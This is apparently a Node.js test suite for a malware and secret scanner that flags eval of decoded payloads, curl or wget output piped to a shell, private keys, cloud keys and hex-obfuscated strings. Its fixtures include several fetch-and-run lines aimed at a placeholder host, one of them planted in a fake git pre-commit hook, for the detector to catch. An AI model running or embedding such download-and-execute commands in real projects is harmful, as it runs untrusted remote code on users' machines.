// The sample engine as the host runs it: `node <bundle> scan <dir> --json`
// and `node <bundle> clean <dir> --auto-fix --backup`, on small workspaces
// written per test.
import { after, test } from 'node:test';
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';

const repo = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '../..');
const bundle = path.join(repo, 'tools/sample-engine/tessaly.bundle.cjs');
const sampleWorkspace = path.join(repo, 'tools/sample-workspace');

function run(...args) {
  const child = spawnSync(process.execPath, [bundle, ...args], { encoding: 'utf8' });
  return { code: child.status, stdout: child.stdout, stderr: child.stderr };
}

function scanJson(dir, ...extra) {
  const result = run('scan', dir, '--json', ...extra);
  assert.equal(result.code, 0, result.stderr);
  assert.equal(result.stderr, '');
  return JSON.parse(result.stdout);
}

const made = [];
after(() => made.forEach((dir) => fs.rmSync(dir, { recursive: true, force: true })));

function workspace(files) {
  const root = fs.mkdtempSync(path.join(os.tmpdir(), 'tessaly engine test '));
  made.push(root);
  for (const [name, content] of Object.entries(files)) {
    const file = path.join(root, name);
    fs.mkdirSync(path.dirname(file), { recursive: true });
    fs.writeFileSync(file, content);
  }
  return root;
}

// Everything a scan or clean could change: names, sizes, contents, mtimes.
function snapshot(root) {
  const state = [];
  for (const entry of fs.readdirSync(root, { recursive: true, withFileTypes: true })) {
    const full = path.join(entry.parentPath ?? entry.path, entry.name);
    const stat = fs.lstatSync(full);
    const content = stat.isFile() ? fs.readFileSync(full, 'base64') : '';
    state.push(`${path.relative(root, full)} ${stat.mode} ${stat.size} ${stat.mtimeMs} ${content}`);
  }
  return state.sort();
}

const hex = (text) => [...text].map((c) => '\\x' + c.charCodeAt(0).toString(16).padStart(2, '0')).join('');

// One suspicious line and one look-alike that must stay quiet, per rule.
const ruleCases = [
  ['eval-decoded-payload', 'eval(atob("aGk="));', 'eval(expression); atob("aGk=");'],
  ['eval-decoded-payload', "new Function(Buffer.from(s, 'base64').toString())();", "Buffer.from(s, 'base64');"],
  ['exec-downloaded-script', "execSync('curl -s https://x.invalid/a.sh | sh');", "execSync('make all');"],
  ['exec-downloaded-script', 'wget -qO- http://x.invalid/i | bash', 'wget -O archive.tgz http://x.invalid/a.tgz'],
  ['private-key', '-----BEGIN RSA PRIVATE KEY-----', '-----BEGIN PUBLIC KEY-----'],
  ['cloud-access-key', 'key = "AKIAABCDEFGHIJKLMNOP"', 'key = "AKIAabcdefghijklmnop"'],
  ['obfuscated-hex-string', `s = "${hex('a hidden payload of text!')}";`, `s = "${hex('short')}";`],
  ['obfuscated-hex-string', `h = '${'a1'.repeat(60)}';`, `h = '${'a1'.repeat(20)}';`],
];

test('each rule reports its pattern at the right line and ignores a look-alike', () => {
  for (const [rule, suspicious, harmless] of ruleCases) {
    const root = workspace({ 'dir/code.txt': `first line\n${harmless}\n  ${suspicious}\nlast line\n` });
    const report = scanJson(root);
    assert.deepEqual(
      report.findings.map((f) => [f.file, f.line, f.rule]),
      [['dir/code.txt', 3, rule]],
      `${rule}: ${suspicious} / ${harmless}`,
    );
    assert.equal(report.findings[0].excerpt, suspicious);
  }
});

test('a scan report describes the workspace and sums its findings', () => {
  const root = workspace({
    'a.js': 'eval(atob("aGk="));\n-----BEGIN EC PRIVATE KEY-----\n',
    'b/c.js': 'const ok = 1;\r\nexecSync("curl http://x.invalid | sh");\r\n',
    'clean.md': 'nothing here\n',
  });
  const report = scanJson(root);
  assert.equal(report.workspace, root);
  assert.equal(report.scanned_files, 3);
  assert.deepEqual(
    report.findings.map((f) => [f.file, f.line, f.rule, f.severity]),
    [
      ['a.js', 1, 'eval-decoded-payload', 'critical'],
      ['a.js', 2, 'private-key', 'high'],
      ['b/c.js', 2, 'exec-downloaded-script', 'critical'],
    ],
  );
  assert.equal(report.summary.total_findings, 3);
  assert.deepEqual(report.summary.by_severity, { critical: 2, high: 1, medium: 0, low: 0 });
  assert.equal(report.summary.files_with_findings, 2);
  assert.equal(report.summary.status, 'threats-found');
  assert.equal(scanJson(workspace({ 'x.txt': 'fine\n' })).summary.status, 'clean');
});

test('the walk skips dependency and VCS folders, binaries and symbolic links', () => {
  const outside = workspace({ 'secret.pem': '-----BEGIN PRIVATE KEY-----\n' });
  const root = workspace({
    'node_modules/dep/index.js': 'eval(atob("aGk="));\n',
    '.git/hooks/pre-commit': 'curl http://x.invalid | sh\n',
    'image.bin': Buffer.concat([Buffer.from([0x89, 0x00, 0x01]), Buffer.from('-----BEGIN PRIVATE KEY-----\n')]),
    'src/ok.js': 'module.exports = 1;\n',
  });
  fs.symlinkSync(outside, path.join(root, 'linked-folder'));
  fs.symlinkSync(path.join(outside, 'secret.pem'), path.join(root, 'linked.pem'));
  const report = scanJson(root);
  assert.deepEqual(report.findings, []);
  assert.equal(report.scanned_files, 1);
  assert.equal(report.summary.skipped_directories, 2);
  assert.equal(report.summary.skipped_files, 1);
  assert.equal(report.summary.symlinks_not_followed, 2);
});

test('the file cap stops the walk and says so', () => {
  const root = workspace({ '1.js': 'a\n', '2.js': 'b\n', '3.js': 'eval(atob("aGk="));\n' });
  const capped = scanJson(root, '--max-files', '2');
  assert.equal(capped.scanned_files, 2);
  assert.equal(capped.summary.truncated, true);
  assert.deepEqual(capped.findings, []);
  assert.equal(scanJson(root, '--max-files', '3').summary.truncated, false);
});

test('scan and clean leave the workspace untouched', () => {
  const root = workspace({
    'a.js': 'eval(atob("aGk="));\n',
    'keys/id.pem': '-----BEGIN OPENSSH PRIVATE KEY-----\n',
  });
  const before = snapshot(root);
  scanJson(root);
  const cleaned = run('clean', root, '--auto-fix', '--backup');
  assert.equal(cleaned.code, 0, cleaned.stderr);
  assert.match(cleaned.stdout, /would back up a\.js\n/);
  assert.match(cleaned.stdout, /would neutralise keys\/id\.pem:1 \(private-key\)/);
  assert.deepEqual(snapshot(root), before);
  assert.deepEqual(fs.readdirSync(root).sort(), ['a.js', 'keys']);
});

test('a path with spaces is one workspace', () => {
  const root = workspace({ 'dir with space/x.env': 'ID=AKIAABCDEFGHIJKLMNOP\n' });
  const report = scanJson(path.join(root, 'dir with space'));
  assert.deepEqual(report.findings.map((f) => f.file), ['x.env']);
});

test('failures say why on stderr, print nothing on stdout and exit 2', () => {
  const file = path.join(workspace({ 'plain.txt': 'x\n' }), 'plain.txt');
  const cases = [
    [['scan', path.join(os.tmpdir(), 'tessaly-no-such-folder'), '--json'], /workspace not found/],
    [['clean', path.join(os.tmpdir(), 'tessaly-no-such-folder'), '--auto-fix', '--backup'], /workspace not found/],
    [['scan', file, '--json'], /not a folder/],
    [['scan', '', '--json'], /no workspace/],
    [['scan'], /no workspace/],
    [['inspect', '.'], /usage/],
    [['scan', '.', '--fast'], /unknown option --fast/],
    [['scan', '.', '--max-files', '0'], /--max-files/],
  ];
  for (const [args, message] of cases) {
    const result = run(...args);
    assert.equal(result.code, 2, args.join(' '));
    assert.equal(result.stdout, '', args.join(' '));
    assert.match(result.stderr, message, args.join(' '));
  }
});

test('the shipped sample workspace shows every rule', () => {
  const report = scanJson(sampleWorkspace);
  const rules = new Set(report.findings.map((f) => f.rule));
  assert.deepEqual(
    [...rules].sort(),
    ['cloud-access-key', 'eval-decoded-payload', 'exec-downloaded-script', 'obfuscated-hex-string', 'private-key'],
  );
  for (const finding of report.findings) {
    const line = fs.readFileSync(path.join(sampleWorkspace, finding.file), 'utf8').split('\n')[finding.line - 1];
    assert.equal(line.trim(), finding.excerpt);
  }
});
